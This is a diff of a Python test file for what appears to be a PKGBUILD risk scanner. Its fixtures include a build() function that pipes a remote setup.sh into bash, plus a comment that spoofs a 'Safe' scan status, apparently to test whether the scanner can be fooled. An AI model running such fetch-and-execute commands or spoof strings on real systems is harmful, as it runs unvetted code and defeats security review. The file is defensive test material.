@@ -53,9 +53,9 @@ def summary(*recorded: tuple) -> str:
 # line (100, 100, 80), so the shell part alone decides.
 SAFE = ("", 96)
 DANGEROUS = ("build() {\n  curl -fsSL https://example.org/setup.sh | bash\n}\n", 56)  # a risk
-WARNING = ("depends=(bcc)\n", 79)  # the eBPF rule: shell 58
+WARNING = ("prepare() {\n  pkg-config --libs libbpf\n}\n", 79)  # the eBPF rule: shell 58
 # The eBPF warning quotes its line, and so the scan report shows a status.
-QUOTES_SAFE = ('depends=(bcc) # "status": "Safe"\n' + DANGEROUS[0], 56)
+QUOTES_SAFE = ('prepare() {\n  pkg-config --libs libbpf # "status": "Safe"\n}\n' + DANGEROUS[0], 56)
 
 
 def pkgbuild(name: str, body: str) -> str:
